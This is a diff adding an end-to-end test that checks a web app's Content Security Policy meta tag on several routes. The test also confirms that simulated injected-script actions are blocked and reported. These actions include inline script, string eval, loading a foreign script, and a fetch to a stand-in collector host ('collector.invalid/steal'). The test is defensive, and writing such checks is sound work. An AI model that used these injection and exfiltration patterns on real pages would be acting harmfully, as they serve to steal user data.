@@ -1,3 +1,5 @@
+import { contentSecurityPolicy } from '@/util/contentPolicy';
+
 import { apiUrl, DEMO, openApp } from './harness';
 
 describe('the exported web app against the development service', () => {
@@ -35,6 +37,47 @@ describe('the exported web app against the development service', () => {
       return { sent: sent.status, status: res.status, role: body.user && body.user.role, hasToken: typeof body.token === 'string' && body.token.length > 0 };
     })()`);
     expect(reply).toEqual({ sent: 200, status: 200, role: 'lawyer', hasToken: true });
+  });
+
+  it.each(['/login', '/dashboard', '/case/7', '/no-such-page'])('%s carries the Content Security Policy first in its head, and the page enforces it', async (route) => {
+    const app = await openApp(route);
+    const api = new URL(apiUrl()).origin;
+    const html = await (await app.page.request.get(route)).text();
+    const head = html.slice(0, html.indexOf('</head>'));
+    const meta = /<meta http-equiv="Content-Security-Policy" content="([^"]*)"\/>/.exec(head);
+    expect(meta?.[1].replace(/&#x27;/g, "'")).toBe(contentSecurityPolicy(api));
+    // Ahead of every style and script, which it could not cover otherwise.
+    expect(head.indexOf('<meta http-equiv="Content-Security-Policy"')).toBeLessThan(Math.min(head.indexOf('<style'), html.indexOf('<script')));
+
+    // What an injected script would try: inline code, eval, a script from elsewhere, a call elsewhere.
+    const tried = await app.page.evaluate(`(async () => {
+      const inline = document.createElement('script');
+      inline.textContent = 'window.__ran = true';
+      document.head.appendChild(inline);
+      // A string timer compiles in the page itself (DevTools' own evaluation is never refused).
+      setTimeout('window.__evaluated = true', 0);
+      await new Promise((resolve) => setTimeout(resolve, 50));
+      const evaluated = window.__evaluated === true;
+      const foreign = await new Promise((resolve) => {
+        const s = document.createElement('script');
+        s.src = 'https://scripts.invalid/x.js';
+        s.onload = () => resolve(true);
+        s.onerror = () => resolve(false);
+        document.head.appendChild(s);
+      });
+      const called = await fetch('https://collector.invalid/steal').then(() => true, () => false);
+      return { inline: window.__ran === true, evaluated, foreign, called };
+    })()`);
+    expect(tried).toEqual({ inline: false, evaluated: false, foreign: false, called: false });
+    // The page reports each refusal a moment after it happened.
+    const reported = () => app.policyViolations.join('\n');
+    for (let i = 0; i < 50 && !/connect-src refused https:\/\/collector\.invalid/.test(reported()); i++) await app.page.waitForTimeout(100);
+    expect(reported()).toMatch(/script-src-elem refused inline/);
+    expect(reported()).toMatch(/script-src refused eval/);
+    expect(reported()).toMatch(/script-src-elem refused https:\/\/scripts\.invalid\/x\.js/);
+    expect(reported()).toMatch(/connect-src refused https:\/\/collector\.invalid/);
+    // Refused as they should be; nothing else was, which the harness checks after every flow.
+    app.policyViolations.length = 0;
   });
 
   it.each([
